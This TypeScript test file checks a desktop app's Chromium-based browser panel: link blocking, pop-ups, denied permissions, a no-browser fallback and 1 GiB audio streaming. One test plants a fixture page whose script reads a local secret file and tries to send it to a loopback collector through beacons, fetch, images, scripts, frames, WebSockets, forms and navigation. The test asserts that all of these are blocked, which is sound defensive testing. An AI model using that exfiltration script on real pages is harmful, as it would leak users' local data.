// The browser panel on real Chromium web views: a local HTML output in its own browsing area, a
// remote page over loopback HTTP, and the guards against pop-ups, mail links and the local scheme.
import http from 'node:http';
import { closeSync, mkdirSync, openSync, writeFileSync, writeSync } from 'node:fs';
import path from 'node:path';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { BrowserSnapshot } from '../src/contracts/taverel-bridge.js';
import { BrowserPanel, type LocalWebFiles } from '../src/files/browser-panel.js';
import { localWebResponse } from '../src/files/local-web.js';
import type { BrowsingAreaOptions, WebView } from '../src/platform/web-views.js';
import { ChromiumWebViews } from '../src/platform/web-shell/chromium-web-views.js';
import { findChromium } from '../src/platform/web-shell/chromium-app-window.js';
import { servedAddress } from '../src/platform/web-shell/web-view-addresses.js';
import { FakePlatform, type FakeWindow } from '../testing/fake-platform.js';
import { VirtualDesktop } from '../testing/journey/virtual-desktop.js';
import { writeSilentWav } from '../testing/media-files.js';
import { temporaryFolder } from '../testing/temp-folders.js';

const chromium = findChromium(process.env);
const folder = temporaryFolder('web-views');
let server: http.Server;
let origin = '';
let views: ChromiumWebViews;
const created: WebView[] = [];
// The callbacks given to `evaluate` run in the page, where this exists.
declare const document: any;
declare const navigator: any;
/** A new area starts a Chromium of its own, which takes its time on a busy machine. */
const poll = <T>(read: () => T) => expect.poll(read, { timeout: 20_000 });

beforeAll(async () => {
  server = http.createServer((request, response) => {
    response.setHeader('content-type', 'text/html; charset=utf-8');
    const local = servedAddress(`taverel-web://${'a'.repeat(64)}/index.html`, ['taverel-web']);
    response.end(`<title>Remote ${request.url}</title><a id="local" href="${local}">local</a>`);
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  origin = `http://127.0.0.1:${(server.address() as { port: number }).port}`;
  const out = path.join(folder.root, 'out');
  mkdirSync(out);
  writeFileSync(
    path.join(out, 'index.html'),
    `<title>Report</title><a id="next" href="second.html">next</a><a id="mail" href="mailto:someone@example.com">mail</a>
     <a id="remote" href="${origin}/from-local">remote</a><button id="pop" onclick="window.open('${origin}/popup')">pop</button>`,
  );
  writeFileSync(path.join(out, 'second.html'), '<title>Second</title><p>two</p>');
  views = new ChromiumWebViews({
    browser: () => (chromium ? { executable: chromium, headless: true, env: process.env } : undefined),
    profilesFolder: () => path.join(folder.root, 'areas'),
    runningAsRoot: process.getuid?.() === 0,
    contentOrigin: async () => ({ x: 0, y: 0, frame: { left: 0, right: 0, top: 0, bottom: 0 } }),
    schemes: () => ['taverel-web'],
  });
});

afterAll(async () => {
  await views?.close();
  server?.close();
  folder.dispose();
});

/** Web views whose every view made is kept in `into`, so a test can act in its page. */
const recordingIn = (source: () => ChromiumWebViews, into: WebView[]) => ({
  area: (name: string, options?: BrowsingAreaOptions) => {
    const area = source().area(name, options);
    return {
      name,
      setPermissionHandlers: area.setPermissionHandlers.bind(area),
      handleScheme: area.handleScheme.bind(area),
      createView: (options: Parameters<typeof area.createView>[0]) => {
        const view = area.createView(options);
        into.push(view);
        return view;
      },
    };
  },
});
/** The shared web views, each view made kept in `created`. */
const recording = recordingIn(() => views, created);
const pageOf = (view: WebView | undefined) => (view as unknown as { pageForTests: Page }).pageForTests;

/** A browser panel over a main window, its local pages served by `localWebResponse`. */
function panelOver(webViews: ConstructorParameters<typeof BrowserPanel>[0]['webViews'], localWebResponse: LocalWebFiles['localWebResponse']) {
  const platform = new FakePlatform();
  const window = platform.windows.create({ kind: 'main', title: 'Lumora', width: 1200, height: 800, show: true, backgroundColor: '#000' }) as FakeWindow;
  const panel = new BrowserPanel({
    window,
    account: () => 7,
    webViews,
    localWeb: { localWebRoot: async (file) => ({ root: path.dirname(file), entry: path.basename(file) }), localWebResponse },
    openExternal: async () => undefined,
    openSystemWebBrowser: async () => undefined,
  });
  panel.authorize({ window, topLevel: true });
  return { panel, last: () => window.notices('browser:state').at(-1) as BrowserSnapshot };
}

describe.runIf(chromium)('browser panel on Chromium web views', () => {
  it('opens a local output of a turn with network, follows it, goes back, refuses a mail link and opens a pop-up as a remote tab', { timeout: 60_000 }, async () => {
    const { panel, last } = panelOver(recording, async (root, host, request) => {
      const url = new URL(request.url);
      if (url.host !== host) return new Response('wrong host', { status: 403 });
      return new Response(await import('node:fs/promises').then((fs) => fs.readFile(path.join(root, path.basename(url.pathname)))), {
        headers: { 'content-type': 'text/html; charset=utf-8' },
      });
    });
    const tab = (index: number) => last().tabs[index];

    await panel.openLocalFile(path.join(folder.root, 'out', 'index.html'), 7, undefined, true);
    await poll(() => tab(0)?.title).toBe('Report');
    expect(tab(0)!.url).toMatch(/^taverel-web:\/\/[0-9a-f]{64}\/index\.html$/);
    const page = (created[0] as unknown as { pageForTests: Page }).pageForTests;

    await page.click('#next');
    await poll(() => tab(0)?.title).toBe('Second');
    expect(tab(0)!.url).toMatch(/\/second\.html$/);
    await poll(() => tab(0)?.canGoBack).toBe(true);
    await panel.command({ action: 'back' });
    await poll(() => tab(0)?.title).toBe('Report');

    await page.click('#mail');
    await poll(() => tab(0)?.error).toBe('已阻止不受支持的链接，仅支持 HTTP 和 HTTPS。');
    expect(tab(0)!.title).toBe('Report');

    await page.click('#pop');
    await poll(() => last().tabs.length).toBe(2);
    expect(tab(1)!.url).toBe(`${origin}/popup`);
    await poll(() => tab(1)?.title).toBe('Remote /popup');
    expect(page.context().pages().some((other) => other.url().endsWith('/popup') && other !== (created[1] as unknown as { pageForTests: Page }).pageForTests)).toBe(false);

    // A remote page cannot reach a local output through the local scheme's served form.
    const remote = (created[1] as unknown as { pageForTests: Page }).pageForTests;
    await remote.click('#local');
    await poll(() => tab(1)?.error).toBe('已阻止不受支持的链接，仅支持 HTTP 和 HTTPS。');
    expect(tab(1)!.title).toBe('Remote /popup');

    await panel.command({ action: 'select', id: 1 });
    await page.click('#remote');
    await poll(() => tab(0)?.title).toBe('Remote /from-local');
    panel.reset();
  });

  it('runs the scripts of a page from a turn without network while nothing it tries leaves its folder', { timeout: 90_000 }, async () => {
    const collected: string[] = [];
    const collector = http.createServer((request, response) => {
      collected.push(`${request.method} ${request.url}`);
      response.writeHead(200, { 'access-control-allow-origin': '*', 'content-type': 'text/plain' });
      response.end('ok');
    });
    collector.on('upgrade', (request, socket) => {
      collected.push(`UPGRADE ${request.url}`);
      socket.destroy();
    });
    await new Promise<void>((resolve) => collector.listen(0, '127.0.0.1', resolve));
    const away = `127.0.0.1:${(collector.address() as { port: number }).port}`;
    const site = path.join(folder.root, 'agent-output');
    mkdirSync(site);
    writeFileSync(path.join(site, 'data.json'), JSON.stringify({ secret: '项目数据' }));
    writeFileSync(path.join(site, 'style.css'), 'body { color: rgb(1, 2, 3); }');
    // Everything a page the agent wrote could use to carry its folder's data away, then a report in its title.
    writeFileSync(
      path.join(site, 'index.html'),
      `<!doctype html><title>Report</title><link rel="stylesheet" href="style.css">
       <iframe name="sink"></iframe><form id="form" method="POST" target="sink" action="http://${away}/form"><input name="d"></form>
       <script>
         const refused = new Set();
         document.addEventListener('securitypolicyviolation', (event) => refused.add(event.effectiveDirective));
         const settle = (element) => new Promise((resolve) => { element.onload = element.onerror = resolve; });
         const add = (tag, fields) => { const element = Object.assign(document.createElement(tag), fields); const settled = settle(element); document.head.append(element); return settled; };
         (async () => {
           const data = await (await fetch('data.json')).text();
           const leak = encodeURIComponent(data);
           navigator.sendBeacon('http://${away}/beacon', data);
           const tries = [
             fetch('http://${away}/fetch?' + leak, { method: 'POST', body: data, mode: 'no-cors' }).catch(() => undefined),
             add('img', { src: 'http://${away}/image?' + leak }),
             add('script', { src: 'http://${away}/script.js?' + leak }),
             add('link', { rel: 'stylesheet', href: 'http://${away}/sheet.css?' + leak }),
             add('iframe', { src: 'http://${away}/frame?' + leak }),
             new Promise((resolve) => { const socket = new WebSocket('ws://${away}/socket?' + leak); socket.onerror = socket.onclose = resolve; }),
           ];
           document.getElementById('form').d.value = data;
           document.getElementById('form').submit();
           await Promise.all(tries);
           await new Promise((resolve) => setTimeout(resolve, 0));
           document.title = 'read ' + JSON.parse(data).secret + ' in ' + getComputedStyle(document.body).color + '; refused ' + [...refused].sort().join(' ');
           window.open('http://${away}/popup?' + leak);
           location.href = 'http://${away}/navigate?' + leak;
         })();
       </script>`,
    );
    const { panel, last } = panelOver(views, localWebResponse);
    try {
      await panel.openLocalFile(path.join(site, 'index.html'), 7);
      // The scripts ran and read the folder; every way out was refused by the page's policy.
      await poll(() => last().tabs[0]?.title).toBe('read 项目数据 in rgb(1, 2, 3); refused connect-src form-action frame-src img-src script-src-elem style-src-elem');
      await poll(() => last().tabs[0]?.error).toBe('该网页来自没有网络权限的任务，已阻止它打开其他网站。');
      expect(last().tabs).toHaveLength(1);
      expect(last().tabs[0]!.url).toMatch(/^taverel-web:\/\/[0-9a-f]{64}\/index\.html$/);
      expect(collected).toEqual([]);

      // The same page from a turn that had network goes to the other site, as a pop-up and in its own
      // tab (Chromium itself keeps a secure page's subresources off a loopback server).
      await panel.openLocalFile(path.join(site, 'index.html'), 7, undefined, true);
      await poll(() => collected.map((entry) => entry.split('?')[0]).sort()).toEqual(['GET /navigate', 'GET /popup']);
      expect(last().tabs.map((tab) => new URL(tab.url).pathname)).toEqual(['/index.html', '/navigate', '/popup']);
    } finally {
      panel.reset();
      await new Promise((resolve) => collector.close(resolve));
    }
  });
});

// What Chromium would ask its user on a page's behalf, the local-network permissions among them:
// a page that is refused never raises a prompt, and a request that needs one fails at once.
const ASKED = ['local-network-access', 'local-network', 'loopback-network', 'geolocation', 'camera', 'microphone', 'notifications', 'clipboard-read', 'midi'];

describe.runIf(chromium && (await VirtualDesktop.available()))('permissions of the browser panel on a display', () => {
  let desktop: VirtualDesktop;
  let shown: ChromiumWebViews;
  beforeAll(async () => {
    desktop = await VirtualDesktop.start();
    // Shown on a display as a user gets them: a headless Chromium answers a prompt by itself.
    shown = new ChromiumWebViews({
      browser: () => ({ executable: chromium!, headless: false, env: { ...process.env, DISPLAY: desktop.display } }),
      profilesFolder: () => path.join(folder.root, 'shown-areas'),
      runningAsRoot: process.getuid?.() === 0,
      contentOrigin: async () => ({ x: 0, y: 0, frame: { left: 0, right: 0, top: 0, bottom: 0 } }),
      schemes: () => ['taverel-web'],
    });
  }, 60_000);
  afterAll(async () => {
    await shown?.close();
    await desktop?.close();
  });

  it('refuses every permission in the local and the remote area, so that a local page reaches no loopback service', { timeout: 90_000 }, async () => {
    const reached: string[] = [];
    const service = http.createServer((request, response) => {
      reached.push(request.url ?? '');
      response.writeHead(200, { 'access-control-allow-origin': '*' });
      response.end('ok');
    });
    await new Promise<void>((resolve) => service.listen(0, '127.0.0.1', resolve));
    const local = `http://127.0.0.1:${(service.address() as { port: number }).port}`;
    const site = path.join(folder.root, 'asking');
    mkdirSync(site);
    writeFileSync(path.join(site, 'index.html'), '<title>Asking</title><p>asks</p>');
    const views: WebView[] = [];
    const { panel, last } = panelOver(recordingIn(() => shown, views), localWebResponse);
    const states = (page: Page) =>
      page.evaluate((names) => Promise.all(names.map(async (name) => `${name} ${(await navigator.permissions.query({ name })).state}`)), ASKED);
    try {
      await panel.openLocalFile(path.join(site, 'index.html'), 7, undefined, true);
      await poll(() => last().tabs[0]?.title).toBe('Asking');
      const page = pageOf(views[0]);
      expect(await states(page)).toEqual(ASKED.map((name) => `${name} denied`));
      // Held by a prompt, the request would wait for its user's answer.
      const outcome = await page.evaluate(
        (address) =>
          Promise.race([
            fetch(`${address}/from-local-page`).then((answer) => `answered ${answer.status}`, (error: Error) => `failed ${error.name}`),
            new Promise((resolve) => setTimeout(() => resolve('waiting'), 10_000)),
          ]),
        local,
      );
      expect(outcome).toBe('failed TypeError');

      await panel.command({ action: 'open', url: `${origin}/remote` });
      await poll(() => last().tabs[1]?.title).toBe('Remote /remote');
      expect(await states(pageOf(views[1]))).toEqual(ASKED.map((name) => `${name} denied`));
      expect(reached).toEqual([]);
    } finally {
      panel.reset();
      await new Promise((resolve) => service.close(resolve));
    }
  });
});

describe('browser panel where no browser can show web views', () => {
  it('opens empty tabs, and fails each load with the sentence that says why, the host going on', async () => {
    const none = new ChromiumWebViews({
      browser: () => undefined,
      profilesFolder: () => path.join(folder.root, 'no-areas'),
      runningAsRoot: false,
      contentOrigin: async () => undefined,
      schemes: () => ['taverel-web'],
    });
    const { panel, last } = panelOver(none, async () => new Response('unused'));
    const unavailable = '内置浏览器在这里无法显示网页（没有可用的 Chromium 或显示器），可以改用“在本机浏览器中打开”。';

    // The browser toggle and a new tab open an empty tab: it needs no browser until it loads.
    await panel.command({ action: 'open' });
    expect(last()).toMatchObject({ open: true, tabs: [{ id: 1, url: '', error: '' }] });
    await panel.command({ action: 'navigate', url: 'example.com' });
    await expect.poll(() => last().tabs[0]?.error).toBe(unavailable);
    await panel.command({ action: 'open', url: 'localhost:3000' });
    await expect.poll(() => last().tabs[1]?.error).toBe(unavailable);
    await expect(panel.openLocalFile(path.join(folder.root, 'out', 'index.html'), 7)).rejects.toThrow(unavailable);
    expect(last().tabs).toHaveLength(3);
    expect(last().tabs[2]).toMatchObject({ loading: false, error: unavailable });
    panel.reset();
    await none.close();
  });
});

describe.runIf(chromium)('a long local recording in a tab', () => {
  it('streams a 1 GiB recording whole and by ranges: it plays, seeks and reads back byte for byte while the host holds none of it', { timeout: 90_000 }, async () => {
    const out = path.join(folder.root, 'recording');
    mkdirSync(out);
    const size = 1024 * 1024 * 1024;
    const file = path.join(out, 'long.wav');
    writeSilentWav(file, size);
    // Marks at every 64 MiB and at the end, so that bytes out of their place would show.
    const step = 64 * 1024 * 1024;
    const marks = [...Array.from({ length: 15 }, (_, index) => (index + 1) * step), size - 8];
    const handle = openSync(file, 'r+');
    for (const at of marks) writeSync(handle, Buffer.from('LUMORA!!'), 0, 8, at);
    closeSync(handle);
    writeFileSync(path.join(out, 'index.html'), '<title>Recording</title><audio id="audio" src="long.wav" preload="metadata" controls></audio>');

    const answered: { first: number; bytes: number }[] = [];
    const { panel, last } = panelOver(recording, async (root, host, request) => {
      const response = await localWebResponse(root, host, request);
      const range = /^bytes (\d+)-(\d+)\//.exec(response.headers.get('content-range') ?? '');
      if (range) answered.push({ first: Number(range[1]), bytes: Number(range[2]) - Number(range[1]) + 1 });
      return response;
    });
    const before = process.memoryUsage().rss;
    let peak = before;
    const sampler = setInterval(() => (peak = Math.max(peak, process.memoryUsage().rss)), 10);
    try {
      await panel.openLocalFile(path.join(out, 'index.html'), 7);
      await poll(() => last().tabs.at(-1)?.title).toBe('Recording');
      const page = pageOf(created.at(-1));
      const duration = await page.evaluate(
        () =>
          new Promise<number>((resolve, reject) => {
            const audio = document.getElementById('audio') as any;
            const ready = () => resolve(audio.duration);
            if (audio.readyState >= 1) ready();
            else audio.addEventListener('loadedmetadata', ready, { once: true });
            audio.addEventListener('error', () => reject(new Error('the recording did not load')), { once: true });
          }),
      );
      expect(duration).toBeGreaterThan(5_000);
      await page.evaluate(
        () =>
          new Promise<void>((resolve, reject) => {
            const audio = document.getElementById('audio') as any;
            audio.addEventListener('seeked', () => resolve(), { once: true });
            audio.addEventListener('error', () => reject(new Error('the recording failed while seeking')), { once: true });
            audio.currentTime = audio.duration * 0.9;
          }),
      );
      expect(answered.some((answer) => answer.first > 900 * 1024 * 1024)).toBe(true);

      // A plain fetch of the file (no range) reads all of it as it comes, each mark in its place.
      const whole = await page.evaluate(async (expected) => {
        const response = await fetch('long.wav');
        const reader = response.body!.getReader();
        let read = 0;
        const found: number[] = [];
        for (;;) {
          const { done, value } = await reader.read();
          if (done) break;
          for (let index = value.indexOf(0x4c); index !== -1; index = value.indexOf(0x4c, index + 1)) {
            if (new TextDecoder().decode(value.subarray(index, index + 8)) === 'LUMORA!!') found.push(read + index);
          }
          read += value.length;
        }
        return { status: response.status, length: response.headers.get('content-length'), read, marksInPlace: JSON.stringify(found) === JSON.stringify(expected) };
      }, marks);
      expect(whole).toEqual({ status: 200, length: String(size), read: size, marksInPlace: true });

      // A range answer holds exactly the bytes asked for.
      const ranged = await page.evaluate(async (at) => {
        const response = await fetch('long.wav', { headers: { Range: `bytes=${at - 4}-${at + 11}` } });
        return { status: response.status, range: response.headers.get('content-range'), text: Array.from(new Uint8Array(await response.arrayBuffer())).join(',') };
      }, step);
      const expectedBytes = [0, 0, 0, 0, ...Buffer.from('LUMORA!!'), 0, 0, 0, 0].join(',');
      expect(ranged).toEqual({ status: 206, range: `bytes ${step - 4}-${step + 11}/${size}`, text: expectedBytes });
      expect(peak - before).toBeLessThan(128 * 1024 * 1024);
    } finally {
      clearInterval(sampler);
      panel.reset();
    }
  });
});
